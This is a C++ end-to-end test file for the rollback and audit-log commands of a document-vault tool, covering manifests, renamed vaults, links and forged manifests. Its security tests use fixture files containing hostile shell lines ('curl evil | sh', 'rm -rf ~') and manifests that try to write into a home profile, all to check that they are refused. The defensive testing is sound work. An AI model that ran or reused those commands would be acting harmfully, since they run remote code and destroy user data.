// rollback and log as a person or a script runs them, on a vault whose
// manifests were written by tavro's own changes (or by the move engine, with
// the audit line the change that wrote them appends).
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <map>
#include <string>
#include <tuple>
#include <vector>

#include <nlohmann/json.hpp>

#include <gtest/gtest.h>

#include "base/fs.hpp"
#include "base/sha256.hpp"
#include "support/computer.hpp"
#include "support/support.hpp"
#include "vaultkit/audit/audit.hpp"
#include "vaultkit/move/move.hpp"

namespace tavro::test {
namespace {

struct RollbackE2E : ::testing::Test {
  TempDir world;
  std::string vault = world.Sub("vault");

  void SetUp() override {
    WriteFile(vault + "/vault.yaml", "version: 1\nvault_root: .\npeople:\n  - name: Jonah Vesk\n    tag: jonah\n");
    ASSERT_TRUE(fs::MkdirAll(world.Sub("elsewhere")));
  }
  // Run from a folder outside the vault, naming the vault with --vault.
  RunResult run(std::vector<std::string> args) const {
    RunOptions o;
    o.root = world.Path();
    o.workDir = world.Sub("elsewhere");
    args.insert(args.begin(), {"--vault", vault});
    return RunTavro(args, o);
  }
  std::string V(const std::string& rel) const { return vault + "/" + rel; }
  // The lock of the computer the runs are, in the vault's staging folder.
  std::string OwnLock() const {
    RunOptions o;
    o.root = world.Path();
    return V("_To-Delete-After-Verification/" + move::LockName(ComputerOf(o, vault).Tag));
  }
  // Appends the audit line the change that wrote `manifest` appends.
  void Record(const std::string& op, const std::string& manifest, std::vector<std::string> paths,
              std::map<std::string, std::string> detail = {}) const {
    audit::Entry e;
    e.Op = op;
    e.Paths = std::move(paths);
    e.Manifest = manifest;
    e.Detail = std::move(detail);
    ASSERT_TRUE(audit::Log(V("vault.log")).Append(e));
  }
  static nlohmann::json Parse(const RunResult& r) { return nlohmann::json::parse(r.out); }
};

// What a rollback proposes is what it then does: a row whose original place
// is taken again is proposed as left where it is, saying why, and the run
// leaves it.
TEST_F(RollbackE2E, TheProposalIsWhatTheRunDoes) {
  WriteFile(V("inbox/a.pdf"), "A");
  WriteFile(V("inbox/b.pdf"), "B");
  move::Engine e;
  e.ManifestDir = V("manifests");
  e.StagingDir = V("_To-Delete-After-Verification");
  auto moved = e.Execute("move", {{V("inbox/a.pdf"), V("filed/a.pdf")}, {V("inbox/b.pdf"), V("filed/b.pdf")}});
  ASSERT_TRUE(moved.Ok());
  const std::string manifest = moved.Result->Manifest.Path;
  const std::string name = manifest.substr(manifest.rfind('/') + 1);
  Record("move", manifest, {V("filed/a.pdf"), V("filed/b.pdf")});
  WriteFile(V("inbox/b.pdf"), "another B");

  const auto proposed = Parse(run({"rollback", name, "--propose-only", "--json"}));
  EXPECT_EQ(proposed["status"], "proposed");
  EXPECT_EQ(proposed["restored"], (nlohmann::json{{{"from", V("filed/a.pdf")}, {"to", V("inbox/a.pdf")}}}));
  EXPECT_EQ(proposed["skipped"], (nlohmann::json{{{"from", V("filed/b.pdf")}, {"to", V("inbox/b.pdf")}}}));
  const std::string why = V("inbox/b.pdf") + ": original path is occupied again, skipping";
  EXPECT_EQ(proposed["warnings"], nlohmann::json{why});
  EXPECT_EQ(run({"rollback", name, "--propose-only"}).out,
            "reverse " + name + " (move), 1 file(s):\n  " + V("filed/a.pdf") + "\n    -> " + V("inbox/a.pdf") +
                "\nleft as they are, 1 file(s):\n  " + why + "\n");

  const auto done = Parse(run({"rollback", name, "--yes", "--json"}));
  EXPECT_EQ(done["status"], "ok");
  EXPECT_EQ(done["restored"], proposed["restored"]);
  EXPECT_EQ(done["skipped"], proposed["skipped"]);
  EXPECT_EQ(ReadFile(V("inbox/b.pdf")), "another B");
}

TEST_F(RollbackE2E, ListPreviewApplyTwiceAndLog) {
  auto none = run({"rollback"});
  EXPECT_EQ(none.exitCode, 0) << none.err;
  EXPECT_EQ(none.out, "no manifests in " + V("manifests") + "\n");
  auto empty = run({"log"});
  EXPECT_EQ(empty.exitCode, 0);
  EXPECT_EQ(empty.out, "no audit entries yet (" + V("vault.log") + ")\n");

  WriteFile(V("inbox/a.pdf"), "A");
  WriteFile(V("inbox/b.pdf"), "B");
  move::Engine e;
  e.ManifestDir = V("manifests");
  e.StagingDir = V("_To-Delete-After-Verification");
  auto moved = e.Execute("move", {{V("inbox/a.pdf"), V("filed/a.pdf")}, {V("inbox/b.pdf"), V("filed/b.pdf")}});
  ASSERT_TRUE(moved.Ok());
  const std::string manifest = moved.Result->Manifest.Path;
  const std::string name = manifest.substr(manifest.rfind('/') + 1);
  Record("move", manifest, {V("filed/a.pdf"), V("filed/b.pdf")});

  auto list = run({"rollback"});
  EXPECT_EQ(list.exitCode, 0);
  EXPECT_EQ(list.out, "manifests in " + V("manifests") + ":\n  " + name +
                          "\n\nreverse one with `tavro rollback <manifest>`\n");

  // Without a terminal nothing is changed and the answer is exit code 3.
  auto ask = run({"rollback", name});
  EXPECT_EQ(ask.exitCode, 3);
  EXPECT_EQ(ask.out, "reverse " + name + " (move), 2 file(s):\n  " + V("filed/a.pdf") + "\n    -> " +
                         V("inbox/a.pdf") + "\n  " + V("filed/b.pdf") + "\n    -> " + V("inbox/b.pdf") + "\n");
  EXPECT_FALSE(fs::Exists(V("inbox/a.pdf")));

  auto apply = run({"rollback", name, "--yes"});
  EXPECT_EQ(apply.exitCode, 0) << apply.err;
  EXPECT_EQ(apply.out, "restored " + V("inbox/a.pdf") + "\nrestored " + V("inbox/b.pdf") +
                           "\n\n2 restored, 0 skipped\n");
  EXPECT_EQ(ReadFile(V("inbox/a.pdf")), "A");
  EXPECT_EQ(ReadFile(V("inbox/b.pdf")), "B");
  EXPECT_FALSE(fs::Exists(V("filed/a.pdf")));

  auto again = run({"rollback", manifest, "--yes", "--json"});
  EXPECT_EQ(again.exitCode, 0) << again.err;
  auto env = nlohmann::json::parse(again.out);
  EXPECT_EQ(env["status"], "ok");
  EXPECT_EQ(env["manifest"], manifest);
  EXPECT_EQ(env["op"], "move");
  EXPECT_EQ(env["restored"], nlohmann::json::array());
  ASSERT_EQ(env["skipped"].size(), 2u);
  EXPECT_EQ(env["skipped"][0], (nlohmann::json{{"from", V("filed/a.pdf")}, {"to", V("inbox/a.pdf")}}));
  EXPECT_EQ(env["warnings"][1], V("filed/b.pdf") + ": not at its post-operation path, skipping");

  auto log = run({"log", "-n", "2", "--json"});
  EXPECT_EQ(log.exitCode, 0) << log.err;
  auto entries = nlohmann::json::parse(log.out)["entries"];
  ASSERT_EQ(entries.size(), 2u) << log.out;
  EXPECT_EQ(entries[0]["op"], "rollback");
  EXPECT_EQ(entries[0]["paths"], (nlohmann::json{V("inbox/a.pdf"), V("inbox/b.pdf")}));
  EXPECT_EQ(entries[0]["manifest"], manifest);
  EXPECT_EQ(entries[0]["detail"]["restored"], "2");
  EXPECT_EQ(entries[0]["detail"]["skipped"], "0");
  EXPECT_TRUE(entries[0]["detail"]["batch"].get<std::string>().ends_with("_rollback.csv")) << entries[0];
  EXPECT_EQ(entries[1]["detail"], (nlohmann::json{{"restored", "0"}, {"skipped", "2"}}));
  EXPECT_FALSE(entries[1].contains("paths"));

  auto human = run({"log", "-n", "1"});
  EXPECT_EQ(human.exitCode, 0);
  const std::string time = entries[1]["time"];
  EXPECT_EQ(human.out, time + "  rollback    \n    manifest: " + manifest +
                           "\n    restored: 0\n    skipped: 2\n");
}

// A rollback that fails part-way still audits and reports what it
// restored; run again, it restores the rest.
TEST_F(RollbackE2E, FailingPartWayAuditsWhatItRestored) {
  move::Engine e;
  e.ManifestDir = V("manifests");
  e.StagingDir = V("_To-Delete-After-Verification");
  std::vector<move::Op> ops;
  for (const char* n : {"a", "b", "c"}) {
    WriteFile(V(fmt::format("inbox/{}/{}.pdf", n, n)), n);
    ops.push_back({V(fmt::format("inbox/{}/{}.pdf", n, n)), V(fmt::format("filed/{}.pdf", n))});
  }
  auto moved = e.Execute("move", ops);
  ASSERT_TRUE(moved.Ok());
  const std::string manifest = moved.Result->Manifest.Path;
  Record("move", manifest, {V("filed/a.pdf"), V("filed/b.pdf"), V("filed/c.pdf")});
  // b's folder is now a file, so b cannot be put back.
  ASSERT_EQ(::rmdir(V("inbox/b").c_str()), 0);
  WriteFile(V("inbox/b"), "in the way");

  auto r = run({"rollback", manifest, "--yes", "--json"});
  EXPECT_EQ(r.exitCode, 1) << r.err;
  auto env = nlohmann::json::parse(r.out);
  EXPECT_EQ(env["status"], "error");
  EXPECT_NE(env["message"].get<std::string>().find("not a directory"), std::string::npos) << env["message"];
  EXPECT_EQ(env["restored"], (nlohmann::json::array({{{"from", V("filed/a.pdf")}, {"to", V("inbox/a/a.pdf")}}})));
  EXPECT_EQ(env["skipped"].size(), 2u);
  EXPECT_EQ(ReadFile(V("inbox/a/a.pdf")), "a");

  auto log = nlohmann::json::parse(run({"log", "-n", "1", "--json"}).out)["entries"];
  ASSERT_EQ(log.size(), 1u);
  EXPECT_EQ(log[0]["op"], "rollback");
  EXPECT_EQ(log[0]["paths"], (nlohmann::json{V("inbox/a/a.pdf")}));
  EXPECT_EQ(log[0]["detail"]["restored"], "1");
  EXPECT_EQ(log[0]["detail"]["skipped"], "2");
  // The rollback's own manifest, which a rollback of it is checked against.
  EXPECT_TRUE(log[0]["detail"]["batch"].get<std::string>().ends_with("_rollback.csv")) << log[0];

  ASSERT_EQ(::unlink(V("inbox/b").c_str()), 0);
  auto human = run({"rollback", manifest, "--yes"});
  EXPECT_EQ(human.exitCode, 0) << human.err;
  EXPECT_EQ(human.out, "restored " + V("inbox/b/b.pdf") + "\nrestored " + V("inbox/c/c.pdf") + "\nskipped  " +
                           V("filed/a.pdf") + "\n\n2 restored, 1 skipped\n");
}

TEST_F(RollbackE2E, MalformedManifestsFail) {
  WriteFile(V("manifests/x_move.csv"), "path,from,sha256\n");
  auto r = run({"rollback", "x_move.csv", "--yes"});
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_EQ(r.err, "tavro: " + V("manifests/x_move.csv") + ": not a tavro manifest (unexpected header)\n");
  auto args = run({"rollback", "a", "b"});
  EXPECT_EQ(args.exitCode, 2);
  EXPECT_EQ(args.err, "tavro: accepts at most 1 arg(s), received 2\n");
}

// A line the log cannot read (a fragment a full disk left, with the next
// line glued to it) is named by its number, not passed over in silence.
TEST_F(RollbackE2E, LogNamesALineItCannotRead) {
  const std::string whole = R"({"time":"2026-01-02T03:04:05Z","op":"tag","actor":"me"})";
  WriteFile(V("vault.log"), whole + "\n" + R"({"time":"2026-01-02T03:05:00Z","op":"ing)" + whole + "\n" + whole + "\n");
  auto log = run({"log", "--json"});
  EXPECT_EQ(log.exitCode, 0) << log.err;
  auto env = nlohmann::json::parse(log.out);
  EXPECT_EQ(env["entries"].size(), 2u) << log.out;
  EXPECT_EQ(env["warnings"],
            nlohmann::json::array({V("vault.log") + ": line 2 cannot be read as an audit entry; it is not shown"}));
  auto human = run({"log"});
  EXPECT_EQ(human.exitCode, 0);
  EXPECT_NE(human.err.find("line 2 cannot be read"), std::string::npos) << human.err;
}

// The vault's folder renamed after its changes: each manifest names the
// paths of then, and its rollback finds them beneath the vault's root of
// now, across the vault's edge as well; so does the rollback of that
// rollback. A manifest none of whose rows lie in the vault, and that tavro
// did not record writing, reverses nothing and fails saying so.
TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestsIsRolledBack) {
  WriteFile(world.Sub("inbox/a.txt"), "A");
  WriteFile(V("inbox/b.txt"), "B");
  auto in = run({"move", world.Sub("inbox/a.txt"), "filed/a.txt", "--yes", "--json"});
  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
  auto within = run({"move", "inbox/b.txt", "filed/b.txt", "--yes", "--json"});
  ASSERT_EQ(within.exitCode, 0) << within.err << within.out;
  const std::string old = vault;
  ASSERT_EQ(::rename(old.c_str(), world.Sub("renamed").c_str()), 0);
  vault = world.Sub("renamed");

  for (const auto& [done, from, to] : {std::tuple{in, V("filed/a.txt"), world.Sub("inbox/a.txt")},
                                       std::tuple{within, V("filed/b.txt"), V("inbox/b.txt")}}) {
    const std::string manifest = Parse(done)["manifest"];
    auto r = run({"rollback", manifest.substr(manifest.rfind('/') + 1), "--yes", "--json"});
    ASSERT_EQ(r.exitCode, 0) << r.err << r.out;
    EXPECT_EQ(Parse(r)["restored"], (nlohmann::json{{{"from", from}, {"to", to}}}));
    EXPECT_FALSE(Parse(r).contains("skipped")) << r.out;
  }
  EXPECT_EQ(ReadFile(world.Sub("inbox/a.txt")), "A");
  EXPECT_EQ(ReadFile(V("inbox/b.txt")), "B");
  EXPECT_FALSE(fs::Exists(old));

  // The rollback that sent a.txt out, rolled back: it comes in again.
  std::string first;
  for (const auto& [rel, text] : Snapshot(V("manifests"))) {
    if (rel.ends_with("_rollback.csv") && text.find("/a.txt,") != std::string::npos) first = V("manifests") + rel;
  }
  ASSERT_NE(first, "");
  auto again = run({"rollback", first, "--yes", "--json"});
  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
  EXPECT_EQ(Parse(again)["restored"], (nlohmann::json{{{"from", world.Sub("inbox/a.txt")}, {"to", V("filed/a.txt")}}}));
  EXPECT_EQ(ReadFile(V("filed/a.txt")), "A");

  WriteFile(world.Sub("theirs.pdf"), "T");
  WriteFile(V("manifests/20240101-000000_move.csv"),
            "current_path,original_path,sha256\n" + world.Sub("theirs.pdf") + "," + V("inbox/t.pdf") + ",\n");
  Record("move", V("manifests/20240101-000000_move.csv"), {world.Sub("theirs.pdf")}, {{"from", V("inbox/t.pdf")}});
  auto refused = run({"rollback", "20240101-000000_move.csv", "--yes", "--json"});
  EXPECT_EQ(refused.exitCode, 1) << refused.out;
  EXPECT_NE(refused.err.find("nothing was reversed"), std::string::npos) << refused.err;
  EXPECT_EQ(ReadFile(world.Sub("theirs.pdf")), "T");
}

// A document moved out of the vault on request is brought back by rolling
// its move back, also once the vault's folder is renamed; rolling that
// rollback back sends it out again, and so on: each manifest is one tavro
// recorded writing. A rollback's line from before it named its own manifest
// still counts: it names the paths that rollback restored.
TEST_F(RollbackE2E, AMoveOutOfTheVaultIsRolledBackAndForth) {
  WriteFile(V("Financial/payslip.txt"), "pay");
  const std::string outside = world.Sub("outside/payslip.txt");
  auto out = run({"move", "Financial/payslip.txt", outside, "--allow-outside-vault", "--yes"});
  ASSERT_EQ(out.exitCode, 0) << out.err;
  const size_t hint = out.out.find("(reverse with `tavro rollback ");
  ASSERT_NE(hint, std::string::npos) << out.out;
  const std::string name = out.out.substr(hint + 30, out.out.find('`', hint + 30) - hint - 30);
  EXPECT_TRUE(name.ends_with("_move.csv")) << name;
  EXPECT_EQ(ReadFile(outside), "pay");
  // The vault's folder renamed meanwhile: its manifests name the root of then.
  ASSERT_EQ(::rename(vault.c_str(), world.Sub("renamed").c_str()), 0);
  vault = world.Sub("renamed");

  // Each rollback reverses the one before: in, out, in again.
  std::string manifest = V("manifests/" + name);
  EXPECT_EQ(Snapshot(world.Sub("home/.local/state/tavro/crossings")).size(), 1u);
  for (const std::string& at : {V("Financial/payslip.txt"), outside, V("Financial/payslip.txt")}) {
    SCOPED_TRACE(manifest);
    auto back = run({"rollback", manifest, "--yes", "--json"});
    ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
    EXPECT_EQ(Parse(back)["restored"].size(), 1u) << back.out;
    EXPECT_EQ(ReadFile(at), "pay");
    EXPECT_FALSE(fs::Exists(at == outside ? V("Financial/payslip.txt") : outside));
    auto lines = audit::Log(V("vault.log")).Tail(1);
    ASSERT_TRUE(lines && lines->size() == 1u);
    manifest = lines->back().Detail["batch"];
    ASSERT_NE(manifest.find("_rollback"), std::string::npos) << manifest;
    if (at != outside) continue;
    // The last one is reversed from its line as tavro wrote it before a
    // rollback's line named its own manifest.
    std::string log = ReadFile(V("vault.log"));
    const size_t batch = log.rfind("\"batch\":");
    log.erase(batch, log.find(',', batch) + 1 - batch);
    WriteFile(V("vault.log"), log);
  }
}

// Manifests planted in the vault's own folder, with no line of the audit
// log naming them, reverse nothing: nothing outside the vault is made or
// changed, nothing is written through a folder link, and the list names them
// apart from the manifests it offers. Lint's repairs write no line, so a
// lint manifest is offered, but reversed only within the vault; and a real
// manifest edited to send its document elsewhere takes nothing out.
TEST_F(RollbackE2E, PlantedManifestsReverseNothing) {
  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
  WriteFile(world.Sub("target/keep.txt"), "keep");
  ASSERT_EQ(::symlink(world.Sub("target").c_str(), V("linked").c_str()), 0);
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  WriteFile(V("planted/x.sh"), "rm -rf ~\n");
  WriteFile(V("planted/y.sh"), "echo hi\n");
  auto sha = [](const std::string& p) { return *hash::SHA256File(p); };
  const std::string rows =
      "current_path,original_path,sha256\n" + V("planted/profile") + "," + world.Sub("home/.bash_profile") + "," +
      sha(V("planted/profile")) + "\n" + V("planted/x.sh") + "," + world.Sub("outside/newdir/deep/x.sh") + "," +
      sha(V("planted/x.sh")) + "\n" + V("planted/y.sh") + "," + V("linked/y.sh") + "," + sha(V("planted/y.sh")) +
      "\n" + world.Sub("home/.profile") + "," + V("docs/profile") + "," + sha(world.Sub("home/.profile")) + "\n";
  const std::vector<std::string> planted = {"20991231-235959_ingest.csv", "20991231-235959_move.csv",
                                            "20991231-235959_rollback.csv", "20991231-235959_lint-fix.csv"};
  for (const auto& name : planted) WriteFile(V("manifests/" + name), rows);

  // A real move within the vault, its manifest then edited to send the
  // document out: its line names the move, not that path.
  WriteFile(V("Financial/a.txt"), "A");
  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
  ASSERT_EQ(moved.exitCode, 0) << moved.err;
  const std::string real = Parse(moved)["manifest"];
  WriteFile(real, "current_path,original_path,sha256\n" + V("Financial/b.txt") + "," +
                      world.Sub("home/.bash_profile") + "," + sha(V("Financial/b.txt")) + "\n");

  const auto home = Snapshot(world.Sub("home"));
  const auto target = Snapshot(world.Sub("target"));
  for (const auto& name : planted) {
    SCOPED_TRACE(name);
    auto r = run({"rollback", name, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    if (name.ends_with("_lint-fix.csv")) {
      EXPECT_NE(r.err.find("nothing was reversed: 4 of the 4 row(s)"), std::string::npos) << r.err;
    } else {
      EXPECT_EQ(r.err, "tavro: " + V("manifests/" + name) +
                           ": not reversed: no line of the audit log records the change that wrote it; tavro "
                           "reverses only the manifests of changes it recorded\n");
    }
  }
  auto edited = run({"rollback", real, "--yes"});
  EXPECT_EQ(edited.exitCode, 1) << edited.out;
  EXPECT_NE(edited.err.find("nothing was reversed: 1 of the 1 row(s) of " + real +
                            " would move a file across the edge of the vault"),
            std::string::npos)
      << edited.err;
  EXPECT_EQ(Snapshot(world.Sub("home")), home);
  EXPECT_EQ(Snapshot(world.Sub("target")), target);
  EXPECT_FALSE(fs::Exists(world.Sub("outside")));
  EXPECT_FALSE(fs::Exists(V("docs")));
  EXPECT_EQ(ReadFile(V("planted/x.sh")), "rm -rf ~\n");
  EXPECT_EQ(ReadFile(V("Financial/b.txt")), "A");

  // A log that cannot be read records nothing, and says so.
  ASSERT_EQ(::rename(V("vault.log").c_str(), V("vault.log.kept").c_str()), 0);
  ASSERT_TRUE(fs::MkdirAll(V("vault.log")));
  auto unread = run({"rollback", real, "--yes"});
  EXPECT_EQ(unread.exitCode, 1);
  EXPECT_NE(unread.err.find(": not reversed: the audit log " + V("vault.log") + " cannot be read"), std::string::npos)
      << unread.err;
  ASSERT_EQ(::rmdir(V("vault.log").c_str()), 0);
  ASSERT_EQ(::rename(V("vault.log.kept").c_str(), V("vault.log").c_str()), 0);

  auto list = run({"rollback", "--json"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  const auto j = Parse(list);
  EXPECT_EQ(j["manifests"], (nlohmann::json{real, V("manifests/20991231-235959_lint-fix.csv")})) << list.out;
  EXPECT_EQ(j["unrecorded"], (nlohmann::json{V("manifests/20991231-235959_ingest.csv"),
                                             V("manifests/20991231-235959_move.csv"),
                                             V("manifests/20991231-235959_rollback.csv")}))
      << list.out;
  auto human = run({"rollback"});
  EXPECT_EQ(human.out, "manifests in " + V("manifests") + ":\n  " + real.substr(real.rfind('/') + 1) +
                           "\n  20991231-235959_lint-fix.csv\n\nreverse one with `tavro rollback <manifest>`\n\nnot reversible, as no line of the "
                           "audit log records the change that wrote them:\n  20991231-235959_ingest.csv\n  "
                           "20991231-235959_move.csv\n  20991231-235959_rollback.csv\n");
}

// A note planted on the vault's lock naming a planted rollback manifest
// makes the next command write that rollback's audit line; its rows still
// bring nothing in and send nothing out, as they take back no move a change
// tavro recorded made.
TEST_F(RollbackE2E, APlantedNoteMakesNoRollbackOfAPlantedManifest) {
  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  auto sha = [](const std::string& p) { return *hash::SHA256File(p); };
  const std::string manifest = V("manifests/20991231-235959_rollback.csv");
  WriteFile(manifest, "current_path,original_path,sha256\n" + V("planted/profile") + "," +
                          world.Sub("home/.bash_profile") + "," + sha(V("planted/profile")) + "\n" +
                          world.Sub("home/.profile") + "," + V("docs/profile") + "," +
                          sha(world.Sub("home/.profile")) + "\n");
  WriteFile(OwnLock(), manifest);

  auto r = run({"rollback", "20991231-235959_rollback.csv", "--yes"});
  EXPECT_EQ(r.exitCode, 1) << r.out;
  EXPECT_NE(r.err.find("nothing was reversed"), std::string::npos) << r.err;
  EXPECT_FALSE(fs::Exists(world.Sub("home/.bash_profile")));
  EXPECT_EQ(ReadFile(world.Sub("home/.profile")), "PATH=/usr/bin\n");
  EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
  EXPECT_FALSE(fs::Exists(V("docs")));
}

// A line far back in a log of more than 64 MiB still records its change:
// the log is read through, a piece at a time.
TEST_F(RollbackE2E, ALineFarBackInALongLogStillRecordsItsChange) {
  WriteFile(V("Financial/a.txt"), "A");
  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
  ASSERT_EQ(moved.exitCode, 0) << moved.err;
  const std::string manifest = Parse(moved)["manifest"];
  // Years of ordinary tag lines after it, appended as tavro appends them.
  audit::Entry tag;
  tag.Time = "2026-01-02T03:04:05Z";
  tag.Op = "tag";
  tag.Actor = "jonah";
  tag.Paths = {V("Financial/Jonah-Vesk/FY 2024/Invoice_Jonah-Vesk_INV-1_2024.pdf")};
  tag.Detail = {{"added", "tax"}, {"removed", ""}};
  const std::string line = audit::Encode(tag) + "\n";
  std::string chunk;
  while (chunk.size() < (1u << 20)) chunk += line;
  {
    std::FILE* f = std::fopen(V("vault.log").c_str(), "a");
    ASSERT_NE(f, nullptr);
    for (int i = 0; i < 66; ++i) ASSERT_EQ(std::fwrite(chunk.data(), 1, chunk.size(), f), chunk.size());
    std::fclose(f);
  }
  ASSERT_GT(std::filesystem::file_size(V("vault.log")), 64u << 20);

  auto list = run({"rollback", "--json"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  EXPECT_EQ(Parse(list)["manifests"], (nlohmann::json{manifest})) << list.out;
  auto back = run({"rollback", manifest, "--yes", "--json"});
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"].size(), 1u);
  EXPECT_EQ(ReadFile(V("Financial/a.txt")), "A");
}

// A manifest folder that is a link is read through by neither rollback nor
// the lock's note reader: both say so, and nothing is reversed.
TEST_F(RollbackE2E, ALinkedManifestFolderIsNotReadThrough) {
  WriteFile(V("Financial/a.txt"), "A");
  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
  ASSERT_EQ(moved.exitCode, 0) << moved.err;
  const std::string manifest = Parse(moved)["manifest"];
  const std::string name = manifest.substr(manifest.rfind('/') + 1);
  ASSERT_EQ(::rename(V("manifests").c_str(), world.Sub("kept").c_str()), 0);
  ASSERT_EQ(::symlink(world.Sub("kept").c_str(), V("manifests").c_str()), 0);

  for (const std::string& arg : {name, manifest}) {
    auto r = run({"rollback", arg, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    EXPECT_NE(r.err.find("a link on the way"), std::string::npos) << r.err;
  }
  auto list = run({"rollback"});
  EXPECT_EQ(list.exitCode, 1) << list.out;
  EXPECT_NE(list.err.find("the vault's manifest folder " + V("manifests") + " is a link"), std::string::npos)
      << list.err;
  EXPECT_EQ(ReadFile(V("Financial/b.txt")), "A");
  EXPECT_FALSE(fs::Exists(V("Financial/a.txt")));

  // The lock's note naming it is no batch either.
  WriteFile(OwnLock(), manifest);
  auto lint = run({"lint"});
  EXPECT_NE(lint.err.find("which is no manifest of this vault"), std::string::npos) << lint.err;
}

}  // namespace
}  // namespace tavro::test
